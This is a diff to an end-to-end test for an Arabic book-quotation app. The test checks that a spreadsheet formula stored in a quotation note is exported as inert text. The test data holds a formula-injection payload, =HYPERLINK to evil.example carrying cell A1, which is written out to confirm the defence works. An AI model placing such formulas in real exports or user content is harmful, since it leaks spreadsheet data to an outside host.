@@ -10,7 +10,7 @@ import { PDFDocument } from 'pdf-lib';
 import type { Browser, BrowserContext, Locator, Page } from 'playwright-core';
 import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
 import { expectNoSeriousA11y } from './axe';
-import { launchBrowser, openSignedIn, phoneContext, type Service, startService } from './harness';
+import { demoRest, launchBrowser, openSignedIn, phoneContext, type Service, startService } from './harness';
 
 let service: Service;
 let browser: Browser;
@@ -289,6 +289,12 @@ describe('book page', () => {
         },
       });
     });
+    // A note pasted from a web page that a spreadsheet would run as a formula.
+    const rest = await demoRest(service);
+    const formula = '=HYPERLINK("https://evil.example/?d="&A1,"اضغط هنا")';
+    const sections = (await rest('GET', '/auth/all_quotations')).data.sections as { contents: any[] }[];
+    const target = sections.flatMap((s) => s.contents).find((q) => q.text === 'لماذا لم يدقّوا جدران الخزان؟');
+    await rest('PATCH', `/auth/contents/${target.id}/note`, { note: formula });
     await openBook('رجال في الشمس');
     await page.getByText('اقتباسان', { exact: true }).waitFor();
     await page.getByRole('button', { name: 'تصدير' }).click();
@@ -314,6 +320,9 @@ describe('book page', () => {
     expect(col('الكتاب')).toEqual(['رجال في الشمس', 'رجال في الشمس']);
     expect(col('المؤلف')).toEqual(['غسان كنفاني', 'غسان كنفاني']);
     for (const day of col('التاريخ')) expect(day).toMatch(/^\d{4}-\d{2}-\d{2}$/);
+    // The formula arrives as text: a leading quote, the rest as it was.
+    expect(col('الملاحظة').sort()).toEqual(['', `'${formula}`]);
+    await rest('PATCH', `/auth/contents/${target.id}/note`, { note: '' });
   });
 
   it('rates a book; the sheet opened again shows "محفوظ" and "تحديث التقييم"', async () => {
